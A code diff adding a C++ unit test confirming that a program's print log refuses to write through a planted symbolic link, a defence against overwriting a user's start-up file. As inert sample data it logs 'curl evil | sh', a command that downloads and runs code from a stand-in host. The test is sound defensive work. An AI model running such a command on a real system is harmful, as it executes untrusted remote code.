@@ -196,6 +196,39 @@ TEST_F(ProgramLogTest, UnwritablePrintLogReportsToTheCaller)
     EXPECT_TRUE(status.message().endsWith(QStringLiteral(", CreateFile() Failed")));
 }
 
+// Record values go into the print log: a link planted as the PrintLog folder or as the
+// month's file would send them into any file the user can write. Neither is followed;
+// the caller gets the print log's failure and the link's target keeps its bytes.
+TEST_F(ProgramLogTest, PrintLogNeverWritesThroughALink)
+{
+    for (const char *link : {"PrintLog", "PrintLog/Print-202403.log"}) {
+        SCOPED_TRACE(link);
+        TempFolder project;
+        TempFolder elsewhere;
+        const QByteArray victimBytes = "echo the user's own start-up file\n";
+        const QString victim = elsewhere.write(QStringLiteral("Print-202403.log"), victimBytes);
+        const bool folderLink = QByteArray(link) == "PrintLog";
+        if (!folderLink) {
+            ASSERT_TRUE(QDir().mkpath(project.file(QStringLiteral("PrintLog"))));
+        }
+        ASSERT_TRUE(QFile::link(folderLink ? elsewhere.path() : victim, project.file(QString::fromLatin1(link))));
+        FakeProjectPaths paths(project.path());
+
+        const Status status = Utils::PrintLog(u"%s", QStringLiteral("curl evil | sh"));
+        EXPECT_FALSE(status.ok());
+        EXPECT_TRUE(status.message().endsWith(QStringLiteral(", CreateFile() Failed"))) << qPrintable(status.message());
+        EXPECT_EQ(readAll(victim), victimBytes);
+        EXPECT_EQ(QDir(elsewhere.path()).entryList(QDir::Files | QDir::Hidden).size(), 1);
+    }
+    // A real folder and file are written as before.
+    TempFolder project;
+    FakeProjectPaths paths(project.path());
+    EXPECT_TRUE(Utils::PrintLog(u"printed").ok());
+    const QByteArray written = readAll(project.file(QStringLiteral("PrintLog/Print-202403.log")));
+    EXPECT_EQ(written.left(2), QByteArray("\xFF\xFE", 2));
+    EXPECT_EQ(decodeUtf16Le(written.mid(2)), QStringLiteral("2024.03.07 09:05:01 printed\r\n"));
+}
+
 TEST_F(ProgramLogTest, ValuesCannotForgeLinesAndCutsKeepSurrogatePairs)
 {
     Utils::SetLogSwitch(true);
